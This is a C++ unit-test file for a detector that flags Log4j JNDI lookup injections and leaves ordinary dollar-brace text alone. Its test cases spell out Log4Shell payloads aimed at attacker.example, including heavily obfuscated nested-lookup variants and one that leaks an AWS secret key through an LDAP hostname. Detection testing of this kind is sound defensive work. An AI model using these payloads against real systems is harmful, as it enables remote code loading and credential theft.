#include "screen/jndi_analyser.h"

#include <gtest/gtest.h>

#include <string>

#include "screen/analyser_cases.h"

namespace kova {
namespace {

using Case = AnalyserCase;

void expectCases(const std::vector<Case>& cases) { expectAnalyserCases(analyseJNDI, "JNDI", cases); }

TEST(JndiAnalyserTest, LookupsResolvedAsLog4jDoes) {
  expectCases({
      {"${jndi:ldap://attacker.example/a}", "jndi lookup"},
      {"${jndi:rmi://10.0.0.1:1099/x}", "jndi lookup"},
      {"${jndi:dns://x.example}", "jndi lookup"},
      {"${JnDi:LDAPS://x.example/a}", "jndi lookup"},
      {"Mozilla/5.0 ${jndi:iiop://x.example/a}", "jndi lookup"},
      // Nested lookups hiding the letters.
      {"${${lower:j}ndi:${lower:l}${lower:d}a${lower:p}://x.example/a}", "jndi lookup"},
      {"${${upper:j}${upper:n}${upper:d}${upper:i}:ldap://x}", "jndi lookup"},
      {"${${::-j}${::-n}${::-d}${::-i}:${::-r}${::-m}${::-i}://x.example/a}", "jndi lookup"},
      {"${${env:NaN:-j}ndi${env:NaN:-:}${env:NaN:-l}dap${env:NaN:-:}//x.example/a}", "jndi lookup"},
      {"${j${k8s:k5:-ND}i:ldap://x.example/a}", "jndi lookup"},
      {"${j${main:\\k5:-Nd}i${spring:k5:-:}ldap://x.example/a}", "jndi lookup"},
      {"${${date:'j'}${date:'n'}${date:'d'}${date:'i'}:ldap://x}", "jndi lookup"},
      {"${${sys:foo:-j}ndi:${lower:L}DAP://x}", "jndi lookup"},
      {"${jndi:${lower:l}${lower:d}ap://x}", "jndi lookup"},
      {"${jnd${upper:\xC4\xB1}:ldap://x}", "jndi lookup"},
      {"${${base64:am5kaTpsZGFwOi8veC9h}}", "jndi lookup"},
      {"${${base64:am5kaQ==}:ldap://x}", "jndi lookup"},
      {"${jndi:ldap${upper:\xC5\xBF}://x}", "jndi lookup"},
      // Defaults nest in defaults.
      {"${${::-${::-j}}ndi:ldap://x}", "jndi lookup"},
      // Left open, the value still says what it was built for.
      {"${jndi:ldap://x.example/a", "jndi lookup"},
      {"${${lower:j}ndi:ldap://x.example", "jndi lookup"},
      // Data sent out through a lookup inside another one.
      {"${jndi:ldap://${env:AWS_SECRET_ACCESS_KEY}.x.example/a}", "jndi lookup"},
      {"${lower:${env:AWS_SECRET_ACCESS_KEY}}", "lookup exfiltration"},
      {"${upper:${sys:java.version}}", "lookup exfiltration"},
  });
}

TEST(JndiAnalyserTest, OtherDollarBracesAreNotLookups) {
  expectCases({
      {"", nullptr},
      {"plain text with no lookup", nullptr},
      {"${price}", nullptr},
      {"Total: ${amount} USD", nullptr},
      {"echo ${HOME:-/root}", nullptr},
      {"${a:-${b}}", nullptr},
      {"`Hello ${user.name}!`", nullptr},
      {"${env:HOME}", nullptr},  // one lookup of the logger's own: nothing leaves
      {"the jndi:ldap:// prefix explained", nullptr},
      {"${jndi}", nullptr},
      {"${jndi:java:comp/env/jdbc}", nullptr},  // a local name, not a protocol
      {"$$$ {jndi:ldap://x}", nullptr},
      {"${lower:${::-x}}", nullptr},
  });
}

TEST(JndiAnalyserTest, DeepNestingStaysBounded) {
  // Far deeper than any payload: no finding from the cut levels, no crash.
  std::string deep;
  for (int i = 0; i < 10000; ++i) deep += "${";
  deep += "x";
  for (int i = 0; i < 10000; ++i) deep += "}";
  EXPECT_FALSE(analyseJNDI(deep).has_value());
  std::string wide;
  for (int i = 0; i < 10000; ++i) wide += "${::-a}";
  EXPECT_FALSE(analyseJNDI(wide).has_value());
  EXPECT_TRUE(analyseJNDI(std::string(100000, 'a') + "${jndi:ldap://x}").has_value());
}

}  // namespace
}  // namespace kova
